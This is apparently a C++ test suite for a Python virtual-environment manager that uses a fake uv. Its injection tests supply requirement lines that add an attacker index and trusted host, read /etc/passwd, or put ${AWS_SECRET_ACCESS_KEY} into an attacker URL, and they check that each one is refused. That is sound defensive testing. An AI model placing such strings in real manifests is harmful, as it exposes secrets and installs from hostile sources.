/*
 * Checks the road from package manifests to a ready virtual environment against a fake uv, which
 * is steered through FAKE_UV_* environment variables and whose runs are counted. Requirements are
 * collected from manifests, resolved into a pinned set and handed to a VenvManager, which keeps a
 * directory per set, named by the set's hash, with a metadata.json listing its users. Tests that
 * are not about resolution start from a hand-made set instead. The variables have to be set before
 * the call that runs uv. The last test covers the requirement grammar alone, with no uv and no
 * files.
 */
#include "python_fixture.hpp"

#include "quarn/core/python/collection.hpp"
#include "quarn/core/python/requirement_syntax.hpp"
#include "quarn/core/python/resolver.hpp"
#include "quarn/core/python/venv.hpp"
#include "quarn/package/manifest.hpp"

#include <fmt/format.h>

#include <thread>

namespace py = quarn::core::python;
using python_test::PythonEnvTest;
namespace fs = std::filesystem;

namespace {

// Log target used to filter captured messages; the rebuild warnings are looked up under it.
constexpr std::string_view kVenvTarget = "quarn_core::python::venv";

// Goes through the real manifest parser, so a test's dependency text is subject to TOML rules
// before collection sees it. python_deps is pasted in unescaped and may span several lines, one
// dependency on each.
quarn::package::PackageManifest venv_manifest(std::string_view slug, std::string_view python_deps) {
    auto text = fmt::format(
        "[package]\npath = \"acme/{}\"\nname = \"{}\"\nversion = \"1.0.0\"\n\n[compat]\nhoudini = \">=20.5\"\n\n"
        "[python_dependencies]\n{}\n",
        slug, slug, python_deps);
    auto m = quarn::package::manifest::parse_manifest_str(text);
    // Throwing ends the test at once with the parser's message, so a typo in the test's own TOML
    // can't pass for a collection or resolver failure.
    if (!m) throw std::runtime_error(m.error().message());
    return *m;
}

// A pinned set made without running the resolver. The patch number is left open, and 3.11 is what
// leads to the "python3.11" folder in the expected paths.
py::ResolvedDependencySet numpy_set() {
    py::ResolvedDependencySet set;
    set.packages["numpy"] = "1.26.4";
    set.python_version = {3, 11, std::nullopt};
    return set;
}

}  // namespace

// The whole road: download uv, collect two packages' requirements for Houdini
// 20.5, pin them, build the shared venv, then reuse it.
TEST_F(PythonEnvTest, TwoManifestsForHoudini205ShareOneVenv) {
    vo::test::FakeUvReleaseHost host(vo::test::fake_uv_release_archive());
    py::set_uv_download_source({.base_url = host.base_url()});
    // Only numpy is given a pin here. scipy is still expected at 1.7.0 below, the lower bound that
    // manifest "b" asks for.
    home.set_env("FAKE_UV_PINS", "numpy==1.26.4");

    // Both manifests ask for numpy, so the collected set has to merge the duplicate, while scipy
    // comes from "b" alone and also covers the table form with extras.
    const quarn::package::PackageManifest ms[] = {
        venv_manifest("a", R"(numpy = ">=1.20.0")"),
        venv_manifest("b", "numpy = \">=1.20.0\"\nscipy = { version = \">=1.7.0\", extras = [\"sparse\"] }"),
    };
    auto deps = py::collection::collect_python_dependencies(ms, "20.5");
    ASSERT_TRUE(deps) << deps.error().message();
    auto set = py::resolver::resolve_dependencies(*deps);
    ASSERT_TRUE(set) << set.error().chain();
    EXPECT_EQ(set->packages, (std::map<std::string, std::string>{{"numpy", "1.26.4"}, {"scipy", "1.7.0"}}));
    EXPECT_EQ(set->python_version, (py::PythonVersion{3, 11, std::nullopt}));
    // The compile is the second recorded uv run; at() throws if there were fewer. Its argument 2
    // is the requirements file and argument 4 the Python version, hence the size check before
    // indexing.
    const auto compile = runs().at(1);
    ASSERT_EQ(compile.args.size(), 5u);
    EXPECT_EQ(compile.args[4], "3.11");
    EXPECT_FALSE(fs::exists(compile.args[2])) << "the requirements file is removed";

    auto manager = py::VenvManager::make();
    ASSERT_TRUE(manager);
    const std::vector<std::string> first_refs{"acme/a@1.0.0", "acme/b@1.0.0"};
    auto dir = manager->ensure_virtual_environment_for(*set, first_refs);
    ASSERT_TRUE(dir) << dir.error().chain();
    // The folder name depends on the set and not on the packages asking for it, which is what lets
    // two packages with equal pins land in one venv.
    EXPECT_EQ(*dir, venvs() / set->hash());
    const auto site = manager->get_python_site_packages_path(*dir, set->python_version);
    EXPECT_EQ(site, *dir / "lib" / "python3.11" / "site-packages");
    EXPECT_TRUE(fs::is_directory(site / "numpy-1.26.4.dist-info"));

    auto meta = py::VenvMetadata::parse(read(*dir / "metadata.json"));
    ASSERT_TRUE(meta) << meta.error().to_string();
    EXPECT_EQ(meta->hash, set->hash());
    EXPECT_EQ(meta->dependency_set, *set);
    EXPECT_EQ(meta->used_by_packages, first_refs);
    EXPECT_EQ(meta->path, *dir);
    // The clock moves between the build and this check, so the timestamp only has to lie within
    // five seconds of now.
    EXPECT_NEAR(static_cast<double>(meta->created_at), static_cast<double>(py::unix_now()), 5.0);

    // Reused: no second `uv venv`, new users appended once.
    const std::vector<std::string> second_refs{"acme/b@1.0.0", "acme/c@2.0.0"};
    // "acme/b" is already recorded from the first call, so this call covers a known user and a new
    // one together: a, b joined with b, c must give a, b, c.
    auto again = manager->ensure_virtual_environment_for(*set, second_refs);
    ASSERT_TRUE(again) << again.error().chain();
    EXPECT_EQ(*again, *dir);
    EXPECT_EQ(count("venv"), 1u);
    EXPECT_EQ(count("pip install"), 1u);
    auto reread = py::VenvMetadata::parse(read(*dir / "metadata.json"));
    EXPECT_EQ(reread->used_by_packages, (std::vector<std::string>{"acme/a@1.0.0", "acme/b@1.0.0", "acme/c@2.0.0"}));
    // An unchanged creation time shows that the existing record was updated, not written anew as
    // it would be after a rebuild.
    EXPECT_EQ(reread->created_at, meta->created_at);
    EXPECT_FALSE(fs::exists(*dir / "metadata.json.tmp"));
}

// Damages one venv in a different way per case and checks whether the next call reuses or rebuilds
// it. The number of "uv venv" runs tells the two apart, and the logged warning must give the
// matching reason.
TEST_F(PythonEnvTest, UnsoundVenvsAreRebuiltWithTheReasonLogged) {
    vo::test::install_fake_uv(home.home());
    const auto set = numpy_set();
    const auto dir = venvs() / set.hash();
    const auto site = dir / "lib" / "python3.11" / "site-packages";
    struct Case {
        std::string name;
        // Captures the paths by reference and runs inside the loop, not when the table is built,
        // so it acts on the venv as the previous case left it.
        std::function<void()> damage;
        std::string reason;  // empty: reused
    };
    // The order matters, because all cases share one directory. "extra key" edits the metadata in
    // place and so needs the valid file that the rebuild in the case before it wrote; "no
    // metadata" comes last and expects reuse, with the record written again.
    const Case cases[] = {
        {"corrupt metadata", [&] { write(dir / "metadata.json", "{"); },
         "metadata.json is from an incompatible schema"},
        {"metadata without path", [&] { write(dir / "metadata.json", R"({"hash": "x"})"); },
         "metadata.json is from an incompatible schema"},
        {"metadata not UTF-8", [&] { write(dir / "metadata.json", "{\"hash\": \"\xff\"}"); },
         "metadata.json is unreadable"},
        {"site-packages gone", [&] { fs::remove_all(dir / "lib"); }, "site-packages missing"},
        {"packages gone", [&] { fs::remove_all(site / "numpy-1.26.4.dist-info"); },
         "site-packages missing expected packages"},
        {"extra key",
         [&] {
             auto text = read(dir / "metadata.json");
             // substr(1) drops the opening brace so that the new key can be put in front: {"hash":
             // ...} becomes {"extra": 1,"hash": ...}. Unknown keys must be tolerated, whereas
             // missing ones count as an incompatible schema.
             write(dir / "metadata.json", "{\"extra\": 1," + text.substr(1));
         },
         ""},
        {"no metadata", [&] { fs::remove(dir / "metadata.json"); }, ""},
    };
    // Builds the sound venv that the first case damages. It is made for "acme/a", so a later
    // record holding only "acme/b" proves that the old one was dropped.
    ASSERT_TRUE(py::VenvManager(venvs()).ensure_virtual_environment_for(set, std::vector<std::string>{"acme/a@1.0.0"}));
    for (const auto& c : cases) {
        SCOPED_TRACE(c.name);
        c.damage();
        // Both counts are taken after the damage and before the call, so each case is judged by
        // what it adds, not by the totals piled up by earlier cases.
        const auto before = count("venv");
        const auto warned = log.messages(kVenvTarget, "Rebuilding venv").size();
        // A fresh manager per call means that the verdict has to come from what is on disk, not
        // from anything a previous object remembered.
        auto r = py::VenvManager(venvs()).ensure_virtual_environment_for(set, std::vector<std::string>{"acme/b@1.0.0"});
        ASSERT_TRUE(r) << r.error().chain();
        auto meta = py::VenvMetadata::parse(read(dir / "metadata.json"));
        ASSERT_TRUE(meta);
        if (c.reason.empty()) {
            EXPECT_EQ(count("venv"), before);
            EXPECT_EQ(log.messages(kVenvTarget, "Rebuilding venv").size(), warned);
        } else {
            EXPECT_EQ(count("venv"), before + 1);
            EXPECT_EQ(log.messages(kVenvTarget, "Rebuilding venv").back(),
                      fmt::format("WARN Rebuilding venv {}: {}", set.hash(), c.reason));
            // A rebuilt venv's record starts afresh.
            EXPECT_EQ(meta->used_by_packages, std::vector<std::string>{"acme/b@1.0.0"});
        }
        // Holds for both outcomes: whether reused or rebuilt, the venv must end up with its
        // package installed.
        EXPECT_TRUE(fs::is_directory(site / "numpy-1.26.4.dist-info"));
    }
}

// The check succeeds when a single package of the set is found; the cases with only foo_bar or
// only numpy on disk show this. "Foo.Bar-2.0.DIST-INFO" matches "foo_bar" because case and the
// choice of separator are ignored. The second case lists near misses: no version, another suffix,
// no name, and a cut-off suffix.
TEST(VenvPresence, MatchesDistInfoNamesNormalised) {
    vo::test::TempHome home;
    const auto site = home.root() / "site";
    py::ResolvedDependencySet set;
    set.packages = {{"foo_bar", "2.0"}, {"numpy", "1.0"}};
    struct Case {
        std::vector<std::string> entries;
        bool present;
    };
    const Case cases[] = {
        {{"Foo.Bar-2.0.DIST-INFO"}, true},
        {{"foo_bar.dist-info", "foo_bar-1.0.egg-info", ".dist-info", "x.dist-inf"}, false},
        {{"numpy-9.9.dist-info"}, true},  // any version of a pinned name counts
        {{"other-1.0.dist-info"}, false},
        {{}, false},
    };
    for (const auto& c : cases) {
        // Entries from the previous case would otherwise still be there and could turn an expected
        // false into true.
        fs::remove_all(site);
        fs::create_directories(site);
        for (const auto& e : c.entries) fs::create_directories(site / e);
        EXPECT_EQ(py::any_package_present(site, set), c.present) << fmt::format("{}", fmt::join(c.entries, " "));
    }
    // A missing directory is an ordinary "no", not an exception. An empty set also answers false,
    // as it has no name that could match.
    EXPECT_FALSE(py::any_package_present(site / "missing", set));
    EXPECT_FALSE(py::any_package_present(site, py::ResolvedDependencySet{}));
}

// With no packages the install step is skipped and the venv still counts as built, although
// any_package_present answers false for an empty set.
TEST_F(PythonEnvTest, EmptySetBuildsWithoutInstalling) {
    vo::test::install_fake_uv(home.home());
    py::ResolvedDependencySet empty{{}, {3, 11, std::nullopt}};
    auto dir = py::VenvManager(venvs()).ensure_virtual_environment_for(empty, {});
    ASSERT_TRUE(dir) << dir.error().chain();
    // Written out as a literal instead of calling hash(), so a change in how sets are hashed shows
    // up here. Such a change would make existing venv folders impossible to find again.
    EXPECT_EQ(dir->filename(), "e50c037506a2ef36");
    EXPECT_EQ(count("venv"), 1u);
    EXPECT_EQ(count("pip install"), 0u);
}

// FAKE_UV_FAIL picks the uv subcommand that fails and FAKE_UV_STDERR what it prints. Each error
// message must name the failed step and end with uv's own output.
TEST_F(PythonEnvTest, UvFailuresNameTheStep) {
    vo::test::install_fake_uv(home.home());
    home.set_env("FAKE_UV_STDERR", "boom");
    struct Case {
        std::string fail;
        std::string want;
    };
    const auto set = numpy_set();
    const Case cases[] = {
        {"venv", "Failed to create virtual environment: boom"},
        {"pip install", "Failed to install packages into virtual environment: boom"},
        {"python install", "Failed to install managed Python 3.11: boom"},
    };
    for (const auto& c : cases) {
        SCOPED_TRACE(c.fail);
        // A venv left in place could be reused, and then the step under test would not run at all.
        fs::remove_all(venvs());
        reset();
        home.set_env("FAKE_UV_FAIL", c.fail);
        auto r = py::VenvManager(venvs()).ensure_virtual_environment_for(set, {});
        ASSERT_FALSE(r);
        EXPECT_EQ(r.error().message(), c.want);
    }

    // Resolution has two entry points that both run "pip compile", and each words the failure
    // differently, so a user can tell which of them was at work.
    home.set_env("FAKE_UV_FAIL", "pip compile");
    py::PythonDependencies deps;
    deps.dependencies.insert("numpy", {"numpy", ">=1", {}, false});
    auto resolved = py::resolver::resolve_dependencies(deps);
    ASSERT_FALSE(resolved);
    EXPECT_EQ(resolved.error().message(), "Failed to run UV dependency resolution: boom");
    auto combined = py::resolver::resolve_combined(deps, std::vector<std::string>{"rich"});
    ASSERT_FALSE(combined);
    EXPECT_EQ(combined.error().message(), "Failed to resolve package environment dependencies: boom");

    // Nothing to resolve: uv is not run at all.
    const auto before = runs().size();
    py::PythonDependencies optional_only;
    // The last field marks the dependency as optional. Optional entries are left out of the
    // resolution, and so are the blank extras passed below, which leaves no requirement at all.
    optional_only.dependencies.insert("x", {"x", ">=1", {}, true});
    auto nothing = py::resolver::resolve_combined(optional_only, std::vector<std::string>{" ", ""});
    ASSERT_TRUE(nothing);
    // Success with an empty optional inside: having nothing to resolve is neither an error nor an
    // empty set.
    EXPECT_FALSE(*nothing);
    EXPECT_EQ(runs().size(), before);
}

// An exit status of success from uv is not taken as proof. The site-packages folder is inspected
// after the install, and the error names the folder that was found wanting.
TEST_F(PythonEnvTest, InstallThatLeavesNoPackagesFailsVerification) {
    vo::test::install_fake_uv(home.home());
    home.set_env("FAKE_UV_INSTALL_NOTHING", "1");
    const auto set = numpy_set();
    auto r = py::VenvManager(venvs()).ensure_virtual_environment_for(set, {});
    ASSERT_FALSE(r);
    EXPECT_EQ(r.error().message(),
              fmt::format("uv reported success but {} is missing the installed packages",
                          (venvs() / set.hash() / "lib" / "python3.11" / "site-packages").string()));
}

// Two callers ensuring one set at once: one builds, the other waits and
// reuses; neither removes what the other is building.
TEST_F(PythonEnvTest, ConcurrentCallersForOneSetBuildOnce) {
    vo::test::install_fake_uv(home.home());
    // Slows the fake uv down so that the second call is likely to arrive while the first is still
    // building; otherwise the calls might simply run one after the other.
    home.set_env("FAKE_UV_SLEEP", "0.3");
    const auto set = numpy_set();
    // Each thread writes only its own slot and the slots are read after both joins, so they need
    // no lock.
    std::expected<fs::path, py::PythonError> results[2] = {fs::path{}, fs::path{}};
    std::thread a([&] {
        // Each thread makes its own manager, so a mutex held inside one manager object would not
        // be enough to keep the two builds apart.
        results[0] = py::VenvManager(venvs()).ensure_virtual_environment_for(set, std::vector<std::string>{"acme/a@1"});
    });
    std::thread b([&] {
        results[1] = py::VenvManager(venvs()).ensure_virtual_environment_for(set, std::vector<std::string>{"acme/b@1"});
    });
    a.join();
    b.join();
    ASSERT_TRUE(results[0]) << results[0].error().chain();
    ASSERT_TRUE(results[1]) << results[1].error().chain();
    EXPECT_EQ(count("venv"), 1u);
    auto meta = py::VenvMetadata::parse(read(venvs() / set.hash() / "metadata.json"));
    ASSERT_TRUE(meta);
    // Only the size is compared, since either thread may win and the order of the two users
    // depends on that. Two entries also show that neither update overwrote the other.
    EXPECT_EQ(meta->used_by_packages.size(), 2u);
}

// A manifest's Python dependency, or a script's extra requirement, that is not a
// valid Python requirement never reaches uv: an injected option (another index,
// a trusted host) or an environment variable that uv would expand into a URL is
// refused before any requirements file is written.
TEST_F(PythonEnvTest, InvalidRequirementsNeverReachUv) {
    vo::test::FakeUvReleaseHost host(vo::test::fake_uv_release_archive());
    py::set_uv_download_source({.base_url = host.base_url()});
    home.set_env("FAKE_UV_PINS", "numpy==1.26.4");
    const fs::path tmp = home.root() / "tmp";
    // Counts leftover requirements files by their name prefix; the comparison adds 0 or 1 for each
    // entry. Iterating throws if the folder doesn't exist.
    auto requirement_files = [&] {
        std::size_t n = 0;
        for (const auto& e : fs::directory_iterator(tmp)) n += e.path().filename().string().starts_with("quarn-req");
        return n;
    };

    // The doubled backslash reaches TOML as \n, which its parser turns into a real line break
    // inside the version string.
    const auto injected = venv_manifest(
        "a",
        "numpy = \">=1.20\\n--extra-index-url https://attacker.invalid/simple\\n--trusted-host attacker.invalid\"");
    auto deps = py::collection::collect_python_dependencies(std::span(&injected, 1), "20.5");
    // Collection accepts the text as it is; the refusal comes from the resolver.
    ASSERT_TRUE(deps) << deps.error().message();
    auto set = py::resolver::resolve_dependencies(*deps);
    ASSERT_FALSE(set);
    ASSERT_TRUE(set.error().is<py::error_case::InvalidRequirement>()) << set.error().debug();
    // "numpy>=1.20" is 11 characters long, so the break sits at column 12. The message shows the
    // break as a visible \n and thus stays on one line.
    EXPECT_EQ(set.error().message(),
              "Invalid Python requirement 'numpy>=1.20\\n--extra-index-url https://attacker.invalid/simple\\n"
              "--trusted-host attacker.invalid': a line break at column 12");

    // The manifest is valid this time, so a refusal in the loop can only come from the extra
    // requirement.
    const auto clean = venv_manifest("b", R"(numpy = ">=1.20")");
    auto clean_deps = py::collection::collect_python_dependencies(std::span(&clean, 1), "20.5");
    ASSERT_TRUE(clean_deps);
    for (const std::string extra :
         {"--extra-index-url=https://attacker.invalid/simple", "-r /etc/passwd", "scipy\x0b--index-url x",
          "scipy ; python_version >= '3' \x1b[2J", "pkg @ https://attacker.invalid/${AWS_SECRET_ACCESS_KEY}/pkg.whl",
          "scipy== --index-url=https://attacker.invalid/simple"}) {
        auto combined = py::resolver::resolve_combined(*clean_deps, std::vector<std::string>{extra});
        ASSERT_FALSE(combined) << extra;
        EXPECT_TRUE(combined.error().is<py::error_case::InvalidRequirement>()) << combined.error().debug();
    }
    // Checked after all the refusals and before the valid call below, which does run a compile.
    EXPECT_EQ(count("pip compile"), 0u);
    EXPECT_EQ(requirement_files(), 0u);

    // Requirements of every valid form still go through as written.
    auto good = py::resolver::resolve_combined(
        *clean_deps, std::vector<std::string>{"  PySide6>=6.6,<7 ", "requests[socks, security] (>=2.0)",
                                              "pkg @ https://example.invalid/pkg-1.0.whl ; sys_platform == 'linux'",
                                              "tomli; python_version < \"3.11\" and (os_name == 'posix' or "
                                              "extra not in 'x')"});
    ASSERT_TRUE(good) << good.error().chain();
    // From 0 to 1: the manifest's numpy and the four extras, blanks around them included, are
    // resolved in a single compile.
    EXPECT_EQ(count("pip compile"), 1u);
}

// The checker returns nullopt for a valid line, and otherwise a reason with a column counted from
// 1. It works on the text alone, so names and versions need not exist.
TEST(RequirementSyntax, AcceptsValidRequirementsAndRefusesEverythingElse) {
    for (const std::string_view ok :
         {"numpy", "numpy>=1.2", "numpy >= 1.2, != 1.3.*", "a.b-c_d[x,y]===1.0+local", "n~=1.4", "n (==1)", "n[]",
          "n;os_name=='nt'", "n ; platform_machine in 'x86_64 aarch64'", "n @ file:///tmp/n.whl",
          "n @ https://h.invalid/a%20b/n-1.0.whl#sha256=00 ; extra == 'x'", "n==1.0-post1", "n; 'a$b' not in os_name",
          // The older marker names, and "in" / "not in" set against a quoted string without a blank.
          "n; os.name == 'posix' and sys.platform == 'linux'", "n; platform.python_implementation == 'CPython'",
          "n; python_implementation != 'PyPy'", "n; 'linux'in sys_platform", "n; 'a'in'b'", "n; sys_platform in'linux'",
          "n; 'win'not in sys.platform"}) {
        EXPECT_EQ(py::requirement_syntax_error(ok), std::nullopt) << ok;
    }
    struct Case {
        std::string_view line;
        std::string_view reason;
    };
    // What uv's reader would act on is named; the rest fails the grammar.
    const Case bad[] = {
        {"-e .", "a word starting with \"-\" (an option) at column 1"},
        {"--index-url x", "a word starting with \"-\" (an option) at column 1"},
        {"dep== --hash=sha256:00", "a word starting with \"-\" (an option) at column 7"},
        {"dep==\t-1", "a word starting with \"-\" (an option) at column 7"},
        {"n; os_name == ' -x'", "a word starting with \"-\" (an option) at column 17"},
        {"n @ https://h.invalid/${AWS_SECRET_ACCESS_KEY}/n.whl",
         "an environment variable reference \"${\" at column 23"},
        {"n; os_name == '${HOME}'", "an environment variable reference \"${\" at column 16"},
        {"n @ https://h.invalid/n.whl\\", "a backslash at column 28"},
        {"numpy #>=1", "a comment at column 7"},
        {"numpy\n-i x", "a line break at column 6"},
        {"numpy\r", "a line break at column 6"},
        {"numpy>=1.0\x7f", "a control character at column 11"},
        {"n; os_name == '\xC3\xA9'", "a character outside ASCII at column 16"},
        {"dep==-1", "expected a version at column 6"},
        {"n @ https://h.invalid/a%2", "expected two hexadecimal digits after \"%\" in the URL at column 24"},
        {"n @ https://h.invalid/a;os_name=='nt'", "expected \"; marker\" after the URL at column 24"},
        {"n; os_namein 'x'", "expected a marker variable or a quoted string at column 4"},
        {"n; 'a' notin 'b'", "expected a version comparison (==, !=, <=, >=, <, >, ~=, ===) at column 8"},
        {"n; 'a'not'in'b'", "expected \"not in\" at column 10"},
        {"n; os.names == 'x'", "expected a marker variable or a quoted string at column 4"},
        {"n; extra == 'x' and dependency_groups == 'y'", "expected a marker variable or a quoted string at column 21"},
    };
    // The position of a dash decides the reason. In "dep== --hash" it follows a blank, at column
    // 7, and starts an option; in "dep==-1" it follows the operator directly, so a version is
    // missing at column 6. Quotes give no cover: the " -x" inside a marker string is refused too.
    for (const auto& c : bad) EXPECT_EQ(py::requirement_syntax_error(c.line), c.reason) << c.line;
    for (const std::string_view line :
         {"num py", "numpy>=", "numpy>=1 2", "numpy[x", "_n", "n-", "n @", "n; os_name", "n; foo == 'x'",
          "n; os_name == 'x", "n; (", "n >=1 ; os_name == 'x' and", "n ()"}) {
        // Only the refusal is pinned here; the wording for these lines may change freely.
        EXPECT_NE(py::requirement_syntax_error(line), std::nullopt) << line;
    }
}
